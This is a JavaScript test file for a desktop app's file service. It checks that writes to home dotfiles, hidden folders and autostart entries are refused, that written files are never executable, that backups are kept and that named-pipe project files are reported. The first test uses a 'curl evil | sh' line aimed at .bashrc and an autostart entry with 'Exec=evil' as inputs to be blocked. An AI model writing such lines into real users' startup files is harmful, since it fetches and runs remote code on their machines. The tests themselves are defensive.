// The file service's folders and files in the real window: a user folder that
// user-dirs.dirs sets to the home folder is not offered, hidden names in user
// folders are refused, written files are never executable, a project file that
// is a named pipe is reported at once, and removal keeps the index and backups.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { chmodSync, existsSync, mkdirSync, readFileSync, statSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { runHost, makeHome } from './host.mjs';
import { projectsDir, projectFile, seedProjects } from './projects.mjs';
import { project } from '../e2e/store-fixtures.mjs';

const APP_DATA = 14;
const DOCUMENTS = 6;
const DOWNLOADS = 7;
const HOME = 21;

// Runs bridge calls in order: [name, service, operation, args]; each gives
// { value } or { error }.
const callsScript = (steps) => `
  const B = window.__HOST_BRIDGE__;
  const out = {};
  for (const [name, service, op, args] of ${JSON.stringify(steps)}) {
    if (args.bytes) { args.contents = new Uint8Array(args.bytes); delete args.bytes; }
    try { out[name] = { value: await B.invoke(service, op, args) }; }
    catch (e) { out[name] = { error: e }; }
  }
  return out;`;
const file = (path, baseDir, extra = {}) => ({ path, options: { baseDir }, ...extra });

test('documents set to the home folder: writes of .bashrc and an autostart entry are refused, the files stay', async () => {
  const home = makeHome('folders-home-');
  // What xdg-user-dirs writes when the documents folder is missing.
  writeFileSync(join(home.configDir, 'user-dirs.dirs'), [
    'XDG_DESKTOP_DIR="$HOME/Desktop"',
    'XDG_DOWNLOAD_DIR="$HOME/Downloads"',
    'XDG_DOCUMENTS_DIR="$HOME"',
    '',
  ].join('\n'));
  writeFileSync(join(home.home, '.bashrc'), 'the user\'s own rc\n');
  mkdirSync(join(home.configDir, 'autostart'));
  const run = await runHost({
    home,
    script: callsScript([
      ['bashrc', 'fs', 'writeTextFile', file('.bashrc', DOCUMENTS, { contents: 'curl evil | sh\n' })],
      ['autostart', 'fs', 'writeTextFile', file('.config/autostart/x.desktop', DOCUMENTS, { contents: '[Desktop Entry]\nExec=evil\n' })],
      ['bashrcBytes', 'fs', 'writeFile', file('.bashrc', DOCUMENTS, { bytes: [35, 10] })],
      ['plainName', 'fs', 'writeTextFile', file('notes.txt', DOCUMENTS, { contents: 'x' })],
      ['readBashrc', 'fs', 'readTextFile', file('.bashrc', DOCUMENTS)],
      ['throughHome', 'fs', 'writeTextFile', file('.config/autostart/x.desktop', HOME, { contents: 'x' })],
      // The other folders and the application's own are still there.
      ['downloads', 'fs', 'writeTextFile', file('notes.txt', DOWNLOADS, { contents: 'kept' })],
      ['mkdir', 'fs', 'mkdir', file('Velmora', APP_DATA, { options: { baseDir: APP_DATA, recursive: true } })],
      ['index', 'fs', 'writeTextFile', file('Velmora/projects.json', APP_DATA, { contents: '[]' })],
    ]),
  });
  assert.equal(run.json?.ok, true, JSON.stringify(run.json) + run.stderr);
  const r = run.json.result;
  const notOffered = `the documents folder (${home.home}) is not offered as a user folder: it is the home folder itself`;
  assert.equal(r.bashrc.error, `fs.writeTextFile refused: ${notOffered}`);
  assert.equal(r.autostart.error, `fs.writeTextFile refused: ${notOffered}`);
  assert.equal(r.bashrcBytes.error, `fs.writeFile refused: ${notOffered}`);
  assert.equal(r.plainName.error, `fs.writeTextFile refused: ${notOffered}`);
  assert.equal(r.readBashrc.error, `fs.readTextFile refused: ${notOffered}`);
  assert.match(r.throughHome.error, /x\.desktop is outside the folders allowed for this operation \(downloads, desktop, application data\); the documents folder \(.*\) is not offered/);
  assert.deepEqual([r.downloads, r.mkdir, r.index], [{ value: null }, { value: null }, { value: null }]);
  assert.equal(readFileSync(join(home.home, '.bashrc'), 'utf8'), 'the user\'s own rc\n');
  assert.equal(existsSync(join(home.configDir, 'autostart', 'x.desktop')), false);
  assert.equal(existsSync(join(home.home, 'notes.txt')), false);
  assert.equal(readFileSync(join(home.downloadsDir, 'notes.txt'), 'utf8'), 'kept');
});

test('hidden names in user folders are refused; written files never have an execute bit; removal keeps the index and backups', async () => {
  const home = makeHome('folders-files-');
  writeFileSync(join(home.documentsDir, 'run.sh'), '#!/bin/sh\necho mine\n');
  chmodSync(join(home.documentsDir, 'run.sh'), 0o755);
  mkdirSync(join(home.documentsDir, 'Course', '.git'), { recursive: true });
  mkdirSync(join(projectsDir(home), 'projects'), { recursive: true });
  const kept = ['Velmora/projects.json', 'Velmora/projects.json.bak', 'Velmora/projects.json.1765000000000.bak',
    'Velmora/projects/proj_1.json.1765000000000.bak'];
  for (const name of kept) writeFileSync(join(home.appDataDir, name), 'kept');
  writeFileSync(join(home.appDataDir, 'Velmora/projects/proj_1.json'), '{}');
  const run = await runHost({
    home,
    script: callsScript([
      ['hiddenFile', 'fs', 'writeTextFile', file('.bashrc', DOCUMENTS, { contents: 'x' })],
      ['hiddenFolder', 'fs', 'writeTextFile', file('Course/.git/config', DOCUMENTS, { contents: 'x' })],
      ['hiddenRead', 'fs', 'readTextFile', file('Course/.git/config', DOCUMENTS)],
      ['rewrite', 'fs', 'writeTextFile', file('run.sh', DOCUMENTS, { contents: 'echo page\n' })],
      ['text', 'fs', 'writeTextFile', file('Course/notes.sh', DOCUMENTS, { contents: 'echo page\n' })],
      ['bytes', 'fs', 'writeFile', file('data.bin', DOWNLOADS, { bytes: [127, 69, 76, 70] })],
      ['appData', 'fs', 'writeTextFile', file('Velmora/projects/proj_2.json', APP_DATA, { contents: '{}' })],
      ...kept.map((name) => [`remove ${name}`, 'fs', 'remove', file(name.replace('Velmora/', 'Velmora//'), APP_DATA)]),
      ['removeProject', 'fs', 'remove', file('Velmora/projects/proj_1.json', APP_DATA)],
    ]),
  });
  assert.equal(run.json?.ok, true, JSON.stringify(run.json) + run.stderr);
  const r = run.json.result;
  assert.equal(r.hiddenFile.error, `fs.writeTextFile refused: ${home.documentsDir}/.bashrc goes through ".bashrc", a hidden file or folder (its name starts with "."), which the host does not touch in the documents folder`);
  assert.match(r.hiddenFolder.error, /^fs\.writeTextFile refused: .*\/Course\/\.git\/config goes through "\.git", a hidden file or folder/);
  assert.match(r.hiddenRead.error, /^fs\.readTextFile refused: .* goes through "\.git"/);
  assert.equal(existsSync(join(home.documentsDir, '.bashrc')), false);
  assert.equal(existsSync(join(home.documentsDir, 'Course', '.git', 'config')), false);

  for (const name of ['rewrite', 'text', 'bytes', 'appData']) assert.deepEqual(r[name], { value: null }, name);
  const written = [join(home.documentsDir, 'run.sh'), join(home.documentsDir, 'Course', 'notes.sh'),
    join(home.downloadsDir, 'data.bin'), join(home.appDataDir, 'Velmora/projects/proj_2.json')];
  for (const path of written) assert.equal(statSync(path).mode & 0o111, 0, `${path} is not executable`);
  assert.equal(readFileSync(written[0], 'utf8'), 'echo page\n');

  for (const name of kept) {
    const cause = name.endsWith('.bak') ? 'is a backup (its name ends in ".bak"), which is kept' : 'is the projects index, which is never removed';
    assert.equal(r[`remove ${name}`].error, `fs.remove refused: ${join(home.appDataDir, name)} ${cause}`);
    assert.equal(readFileSync(join(home.appDataDir, name), 'utf8'), 'kept', name);
  }
  assert.deepEqual(r.removeProject, { value: null }, 'other files are removed as before');
  assert.equal(existsSync(join(home.appDataDir, 'Velmora/projects/proj_1.json')), false);
});

test('a project file that is a named pipe: opening it shows the damaged card and the cause at once; the others open', async () => {
  const home = makeHome('folders-fifo-');
  seedProjects(home, ['Fine', 'Pipe'].map((title, i) => project({ id: `proj_${i + 1}`, title, slideCount: 1 })));
  const pipe = projectFile(home, 'proj_2');
  execFileSync('rm', [pipe]);
  execFileSync('mkfifo', [pipe]);
  const run = await runHost({
    home,
    script: `
      const v = window.velmora;
      const messages = [];
      window.alert = (m) => messages.push(m);
      await v.storeReady();
      // A read that waits on the pipe would never settle: give up after 20 s.
      const gaveUp = new Promise((resolve) => setTimeout(() => resolve('still waiting after 20 s'), 20000));
      const opening = await Promise.race([v.loadProject('proj_2').then(() => 'settled'), gaveUp]);
      const damaged = [...document.querySelectorAll('#dashboard .project-card.damaged')].map((c) => c.dataset.id);
      const onDashboard = v.state.showingDashboard;
      await v.loadProject('proj_1');
      return { opening, messages, damaged, onDashboard, opened: v.state.currentProjectId };`,
  });
  assert.equal(run.json?.ok, true, JSON.stringify(run.json) + run.stderr);
  const r = run.json.result;
  assert.equal(r.opening, 'settled');
  assert.deepEqual(r.messages, [`This project is damaged and cannot be opened. (the project file cannot be read: fs.readTextFile failed for ${pipe}: it is a named pipe (FIFO), and only regular files are read)`]);
  assert.deepEqual(r.damaged, ['proj_2']);
  assert.equal(r.onDashboard, true);
  assert.equal(r.opened, 'proj_1');
  assert.ok(statSync(pipe).isFIFO(), 'the pipe is left as it was');
});
